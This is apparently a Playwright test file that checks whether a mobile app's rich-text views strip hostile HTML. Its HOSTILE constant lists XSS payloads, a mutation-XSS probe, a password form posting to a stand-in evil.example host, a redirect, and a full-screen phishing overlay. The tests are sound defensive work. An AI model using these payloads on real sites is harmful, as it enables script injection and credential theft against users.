import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { appUrl, changeReplyData, launchBrowser, listItems, newPhone, still, topScreen } from './harness'

let browser: Browser
beforeAll(async () => {
  browser = await launchBrowser()
})
afterAll(async () => {
  await browser?.close()
})

/** Bodies that try to run, load, submit or draw outside their box; and what must keep working. */
const HOSTILE = [
  '<p>正文开始</p>',
  '<script>window.__ran = "script"</script>',
  '<img src="/nowhere.png" alt="" onerror="window.__ran = \'onerror\'">',
  '<a id="js-link" href="javascript:window.__ran=\'link\'">坏链接</a>',
  '<svg><script>window.__ran = "svg"</script></svg><svg onload="window.__ran = \'svg-onload\'"></svg>',
  '<iframe src="javascript:window.__ran=\'iframe\'"></iframe><object data="https://evil.example/x"></object>',
  '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>',
  '<style>section.screen{display:none}</style><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">',
  '<a href="https://evil.example/phish" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(255,0,0,.6)">全屏链接</a>',
  '<div style="position:absolute;top:-600px;left:0;width:100%;height:3000px;z-index:9999;background:red">绝对定位</div>',
  '<p style="margin-top:-500px;margin-left:-200px">负边距</p>',
  '<div style="transform:translateY(-400px);float:left">位移</div>',
  '<div style="width:100px;height:40px;background:url(https://evil.example/track.png)">背景图</div>',
  '<div class="van-overlay">借用的样式</div>',
  '<p style="color:#1a7f37;font-weight:bold;text-align:center;font-size:18px;font-family:serif;margin:8px 0;text-indent:2em">保留的样式</p>',
  '<a id="good-link" href="https://example.com/info">正常链接</a>',
  '<img src="/static/media/article-02.jpg" alt="">',
  // Last: an unclosed mutation-XSS probe swallows whatever follows it.
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=\'mxss\'">',
].join('')

/**
 * Each endpoint has to answer with the body under `data.content`, the field the test overwrites.
 * Article and gallery share one endpoint but draw it on different screens.
 */
const VIEWS = [
  { name: 'article', screen: 'pages/zx_detail/zx_detail?id=1', endpoint: '**/api/article/detail' },
  { name: 'gallery', screen: 'pages/zx_detail_img/zx_detail_img?id=4', endpoint: '**/api/article/detail' },
  { name: 'post', screen: 'pages/society_detail/society_detail?id=1', endpoint: '**/api/forum/detail' },
  { name: 'goods', screen: 'pages/mall-detail/mall-detail?id=7', endpoint: '**/api/specialist/detail' },
]

describe('rich text from the service', () => {
  it.each(VIEWS)('runs nothing and leaves nothing outside its box: $name', async ({ screen, endpoint }) => {
    const context = await newPhone(browser, { guideSeen: true })
    await context.addInitScript(() => {
      const w = window as unknown as { __opened: string[]; open: (url?: string | URL) => null }
      w.__opened = []
      w.open = (url) => (w.__opened.push(String(url)), null)
    })
    const page = await context.newPage()
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const foreign: string[] = []
    page.on('request', (r) => r.url().includes('evil.example') && foreign.push(r.url()))
    await changeReplyData<{ content: string }>(page, endpoint, (data) => {
      data.content = HOSTILE
    })
    await page.goto(appUrl(screen))
    const box = topScreen(page).locator('.rich-text')
    await box.locator('#good-link').waitFor()
    await box.locator('img[src$="article-02.jpg"]').evaluate((img: HTMLImageElement) => img.decode())
    await still(page)
    await box.locator('#js-link').click()

    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(foreign).toEqual([])
    expect(page.url()).toBe(appUrl(screen))
    expect(await box.locator('script, iframe, object, form, input, button, style, meta, base, [onerror], [onload], [class]').count()).toBe(0)
    expect(await box.locator('#js-link').getAttribute('href')).toBeNull()

    const layout = await box.evaluate((root) => {
      const rect = root.getBoundingClientRect()
      const style = getComputedStyle(root)
      const inside = (x: number, y: number) => x >= rect.left && x <= rect.right && y >= rect.top && y <= rect.bottom
      // Every point of the screen outside the box belongs to the app, never to the body.
      const stolen: string[] = []
      for (let y = 2; y < innerHeight; y += 24) {
        for (let x = 2; x < innerWidth; x += 24) {
          if (inside(x, y)) continue
          const hit = document.elementFromPoint(x, y)
          if (hit && root.contains(hit)) stolen.push(`${x},${y}:${hit.textContent?.slice(0, 8)}`)
        }
      }
      const moved = [...root.querySelectorAll('*')].filter((el) => {
        const r = el.getBoundingClientRect()
        const s = getComputedStyle(el)
        return r.top < rect.top - 0.5 || r.left < rect.left - 0.5 || !['static', 'relative'].includes(s.position) || s.transform !== 'none' || s.float !== 'none'
      })
      const kept = [...root.querySelectorAll('p')].find((p) => p.textContent === '保留的样式')!
      const keptStyle = getComputedStyle(kept)
      return {
        contain: style.contain,
        overflow: style.overflow,
        isolation: style.isolation,
        stolen,
        moved: moved.map((el) => `${el.tagName} ${el.getAttribute('style') ?? ''}`),
        backgrounds: [...root.querySelectorAll<HTMLElement>('*')].map((el) => getComputedStyle(el).backgroundImage).filter((b) => b !== 'none'),
        kept: [keptStyle.color, keptStyle.fontWeight, keptStyle.textAlign, keptStyle.fontSize, keptStyle.fontFamily, keptStyle.textIndent],
        picture: [...root.querySelectorAll<HTMLImageElement>('img[src$="article-02.jpg"]')].map((img) => [img.style.width, img.naturalWidth > 0]),
      }
    })
    expect(layout).toMatchObject({ contain: 'content', isolation: 'isolate', stolen: [], moved: [], backgrounds: [] })
    expect(layout.overflow).toMatch(/^(clip|hidden)$/)
    expect(layout.kept).toEqual(['rgb(26, 127, 55)', '700', 'center', '18px', 'serif', '36px'])
    expect(layout.picture).toEqual([['100%', true]])

    // A plain link still opens, outside the app.
    await box.locator('#good-link').click()
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://example.com/info'])
    await context.close()
  })
})

describe('lists in rich text', () => {
  const LISTS =
    '<ul><li>一</li><li>二<ul><li>二之一</li></ul></li></ul><ol><li>甲</li><li>乙</li></ol><ul><li data-list="checked">做完</li><li data-list="unchecked">没做</li></ul>'

  it.each(VIEWS)('show their markers, numbers and check boxes, each level a step in, inside the box: $name', async ({ screen, endpoint }) => {
    const context = await newPhone(browser, { guideSeen: true })
    const page = await context.newPage()
    await changeReplyData<{ content: string }>(page, endpoint, (data) => {
      data.content = LISTS
    })
    await page.goto(appUrl(screen))
    const box = topScreen(page).locator('.rich-text')
    await box.locator('li').first().waitFor()
    const items = await listItems(box)
    expect(items.map((i) => [i.text, i.marker, i.inside])).toEqual([
      ['一', 'disc', true],
      ['二', 'disc', true],
      ['二之一', 'circle', true],
      ['甲', 'decimal', true],
      ['乙', 'decimal', true],
      ['做完', '"☑  "', true],
      ['没做', '"☐  "', true],
    ])
    expect(items[2].left).toBeGreaterThan(items[1].left)
    expect(items[0].left).toBeGreaterThan(0)
    await context.close()
  })
})
